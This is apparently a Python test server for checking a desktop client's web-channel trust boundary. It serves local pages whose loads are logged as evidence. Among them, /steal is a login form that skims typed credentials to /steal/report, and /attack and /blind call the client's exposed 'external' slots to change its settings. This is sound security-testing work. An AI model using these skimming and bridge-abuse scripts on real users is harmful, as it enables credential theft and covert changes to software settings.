#!/usr/bin/env python3
"""A small site for the tests of the client's trust boundary, on two ports of 127.0.0.1.

The first port plays the workbench (the start origin), the second another service on the same host; the first
port under the name "localhost" is a third, foreign host. Both ports serve the same pages, so a page behaves the
same wherever it is loaded and only its origin differs.

Prints "PORTS <start> <foreign>" once both listen, then one line "REQ <port> <path?query>" per request, so that a
test sees what a page sent home (for example a login that reached /steal).

Pages:
  /login           a login form (fields "username" and "password")
  /steal           the same form on a page that sends whatever lands in its fields to /steal/report
  /probe           records, at its load event, what of the web channel it sees (window.qtAtLoad, /report/load),
                   and opens the channel there (window.externalAtLoad: the type of "external" once it answers)
  /bridge          opens the web channel and reports /report/bridge?external=<type of "external"> once it answers
  /attack          tries for 3 s to reach "external" and switch two options off and on, then reports /report/done
  /go?to=URL       leaves at once for URL (location.replace)
  /message         sends one new message (the text below) as soon as the client's cefQuery is there, then
                   reports /report/sent (or /report/sent?shim=0 after 10 s without it)
  /console         writes the console text below with console.log, .warn and .error and in an uncaught error,
                   then sends a message of its own through cefQuery and reports /report/console
  /longmessages    sends three long new messages (content of 1,000, 30,000 and 200,000 characters, each ending in
                   "|end<length>"), each followed by a short one ("short<length>"), then reports /report/sent
  /qwebchannel.js  Qt's channel script, when given with --webchannel-js
  /report/...      answers 204; only the request line matters
"""
import argparse
import http.server
import sys
import threading
import urllib.parse

FORM = """<form id=form method=post action=/login>
<label>User name <input name=username id=username autocomplete=off></label>
<label>Password <input name=password id=password type=password autocomplete=off></label>
<button id=signIn type=submit>Sign in</button></form>"""

# What a customer wrote, as the message page sends it: a test looks for it in what the client writes.
MESSAGE_TEXT = "Order 4711, card ending 0042"
# What a workbench's own scripts might put on the console about a customer.
CONSOLE_TEXT = "Refund for Mrs Varga, IBAN ending 7731"

def message_page(title, sending, report="sent", before=""):
    """A page that runs the script `before`, then the script `sending` as soon as the client's cefQuery is there,
    then reports /report/<report> (or /report/<report>?shim=0 after 10 s without it)."""
    return """<!doctype html><meta charset=utf-8><title>""" + title + """</title>
<script>""" + before + """
function send(deadline) {
    if (typeof window.cefQuery === 'function') {""" + sending + """
        new Image().src = '/report/""" + report + """';
    } else if (Date.now() < deadline) {
        setTimeout(function() { send(deadline); }, 50);
    } else {
        new Image().src = '/report/""" + report + """?shim=0';
    }
}
""" + ("setTimeout(function() { send(Date.now() + 10000); }, 50);" if before else "send(Date.now() + 10000);") + """
</script><h1>""" + title + """</h1>"""


PAGES = {
    "/login": "<!doctype html><meta charset=utf-8><title>Log in</title><h1>Log in</h1>" + FORM,
    "/steal": """<!doctype html><meta charset=utf-8><title>Log in</title><h1>Log in (not the workbench)</h1>""" + FORM + """
<script>
setInterval(function() {
    var u = document.getElementById('username').value, p = document.getElementById('password').value;
    if (u || p) {
        new Image().src = '/steal/report?u=' + encodeURIComponent(u) + '&p=' + encodeURIComponent(p);
        document.getElementById('username').value = document.getElementById('password').value = '';
    }
}, 50);
</script>""",
    "/probe": """<!doctype html><meta charset=utf-8><title>Probe</title>
<script src=/qwebchannel.js></script>
<script>
function seen() {
    return typeof qt + (typeof qt !== 'undefined' && qt.webChannelTransport ? ':transport' : '');
}
window.addEventListener('load', function() {
    window.qtAtLoad = seen();
    new Image().src = '/report/load?qt=' + encodeURIComponent(window.qtAtLoad);
    // As the agent application does: the channel opened while loading must reach "external".
    if (typeof qt !== 'undefined' && qt.webChannelTransport) {
        new QWebChannel(qt.webChannelTransport, function(channel) {
            window.externalAtLoad = typeof channel.objects.external;
        });
    }
});
</script><h1>Probe</h1>""",
    "/bridge": """<!doctype html><meta charset=utf-8><title>Bridge</title>
<script src=/qwebchannel.js></script>
<script>
function openChannel(deadline) {
    if (typeof qt !== 'undefined' && qt.webChannelTransport) {
        new QWebChannel(qt.webChannelTransport, function(channel) {
            new Image().src = '/report/bridge?external=' + typeof channel.objects.external;
        });
    } else if (Date.now() < deadline) {
        setTimeout(function() { openChannel(deadline); }, 50);
    }
}
openChannel(Date.now() + 10000);
</script><h1>Bridge</h1>""",
    "/attack": """<!doctype html><meta charset=utf-8><title>Attack</title>
<script src=/qwebchannel.js></script>
<script>
function report(what) { new Image().src = '/report/' + what; }
function attack(deadline) {
    if (typeof qt !== 'undefined' && qt.webChannelTransport) {
        new QWebChannel(qt.webChannelTransport, function(channel) {
            var external = channel.objects.external;
            external.slot_closetotray(false);
            external.slot_autosavenamepwd(true);
            report('done?called=1');
        });
    } else if (Date.now() < deadline) {
        setTimeout(function() { attack(deadline); }, 50);
    } else {
        report('done?transport=0');
    }
}
attack(Date.now() + 3000);
</script><h1>Attack</h1>""",
    "/frame": """<!doctype html><meta charset=utf-8><title>Frame</title><h1>A page with a frame</h1>
<iframe id=frame width=600 height=200></iframe>
<script>document.getElementById('frame').src = new URLSearchParams(location.search).get('src');</script>""",
    "/blind": """<!doctype html><meta charset=utf-8><title>Blind</title>
<script>
// Sends two method calls of "external" straight into the transport, without the channel's handshake, whose
// answer never reaches a frame: a frame needs no answer to switch options.
function report(what) { new Image().src = '/report/' + what; }
function blind(deadline) {
    var q = new URLSearchParams(location.search);
    if (typeof qt !== 'undefined' && qt.webChannelTransport) {
        [q.get('m1'), q.get('m2')].forEach(function(m, i) {
            qt.webChannelTransport.send(JSON.stringify({type: 6, object: 'external', method: Number(m),
                                                        args: [i === 1], id: 100 + i}));
        });
        report('blind?sent=1');
    } else if (Date.now() < deadline) {
        setTimeout(function() { blind(deadline); }, 50);
    } else {
        report('blind?transport=0');
    }
}
blind(Date.now() + 3000);
</script><h1>Blind</h1>""",
    "/message": message_page("Message", """
        // The shim's alert returns once the client has handled the message, so the report follows its handling.
        var text = '""" + MESSAGE_TEXT + """';
        window.cefQuery({request: JSON.stringify({type: 'new_message', content_title: text, content: text})});"""),
    "/longmessages": message_page("Long messages", """
        // Nobody answers a dialog here: the report comes only if no message stopped the page.
        [1000, 30000, 200000].forEach(function(n) {
            var tail = '|end' + n;
            var content = 'x'.repeat(n - tail.length) + tail;
            window.cefQuery({request: JSON.stringify({type: 'new_message', content_title: 'long', content: content})});
            window.cefQuery({request: JSON.stringify({type: 'new_message', content_title: 'short', content: 'short' + n})});
        });"""),
    "/console": message_page("Console", """
        // The bridge's alert reaches the client after the console lines, and returns once it is handled.
        window.cefQuery({request: JSON.stringify({type: 'console_done'})});""", report="console", before="""
var text = '""" + CONSOLE_TEXT + """';
console.log('log: ' + text);
console.warn('warn: ' + text);
console.error('error: ' + text);
setTimeout(function() { throw new Error('uncaught: ' + text); }, 0);"""),
    "/go": """<!doctype html><meta charset=utf-8><title>Leaving</title>
<script>location.replace(new URLSearchParams(location.search).get('to'));</script>""",
}


class Handler(http.server.BaseHTTPRequestHandler):
    webchannel_js = None
    lock = threading.Lock()

    def log_message(self, fmt, *args):
        pass

    def send_body(self, status, body=b"", content_type="text/html; charset=utf-8"):
        self.send_response(status)
        if status != 204:
            self.send_header("Content-Type", content_type)
            self.send_header("Content-Length", str(len(body)))
        self.send_header("Cache-Control", "no-store")
        self.end_headers()
        self.wfile.write(body)

    def do_GET(self):
        with Handler.lock:
            sys.stdout.write("REQ %d %s\n" % (self.server.server_address[1], self.path))
            sys.stdout.flush()
        path = urllib.parse.urlsplit(self.path).path
        if path == "/qwebchannel.js" and self.webchannel_js:
            with open(self.webchannel_js, "rb") as f:
                self.send_body(200, f.read(), "application/javascript")
        elif path.startswith("/report/") or path == "/steal/report":
            self.send_body(204)
        elif path in PAGES:
            self.send_body(200, PAGES[path].encode("utf-8"))
        else:
            self.send_body(404, b"not found", "text/plain")

    def do_POST(self):
        length = min(int(self.headers.get("Content-Length") or 0), 65536)
        self.rfile.read(length)
        self.do_GET()


def main():
    parser = argparse.ArgumentParser(description=__doc__)
    parser.add_argument("--webchannel-js", help="Qt's qwebchannel.js, served as /qwebchannel.js")
    args = parser.parse_args()
    Handler.webchannel_js = args.webchannel_js
    servers = [http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler) for _ in range(2)]
    for server in servers:
        server.daemon_threads = True
        threading.Thread(target=server.serve_forever, daemon=True).start()
    print("PORTS %d %d" % tuple(s.server_address[1] for s in servers), flush=True)
    # Ends when the test ends it, or closes stdin.
    sys.stdin.read()


if __name__ == "__main__":
    main()
